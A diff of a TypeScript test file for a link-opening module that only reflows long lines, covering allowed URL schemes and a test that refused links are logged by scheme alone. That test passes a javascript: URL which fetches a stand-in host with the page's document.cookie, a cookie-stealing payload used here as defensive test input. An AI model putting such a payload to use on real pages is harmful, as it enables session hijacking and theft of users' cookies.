@@ -5,7 +5,10 @@ import { FakeLinks, NativeLinks, openableUrl, WebLinks, type Links } from './lin
 const allowed = [
   ['https://example.org/about', 'https://example.org/about'],
   ['http://127.0.0.1:8080/x', 'http://127.0.0.1:8080/x'],
-  ['mailto:office@example.org?subject=Kestrova&body=Feedback', 'mailto:office@example.org?subject=Kestrova&body=Feedback'],
+  [
+    'mailto:office@example.org?subject=Kestrova&body=Feedback',
+    'mailto:office@example.org?subject=Kestrova&body=Feedback',
+  ],
   ['tel:+15551234567', 'tel:+15551234567'],
   ['HTTPS://EXAMPLE.org', 'https://example.org/'],
 ];
@@ -73,7 +76,9 @@ describe('links', () => {
 
   test('a refused link is logged by its scheme only', async () => {
     const log = captureLog();
-    await new WebLinks(() => null).open('javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await new WebLinks(() => null).open(
+      'javascript:fetch("https://evil.example/?c="+document.cookie)',
+    );
     log.stop();
     expect(log.lines).toEqual(['link not opened, scheme not allowed: javascript']);
   });
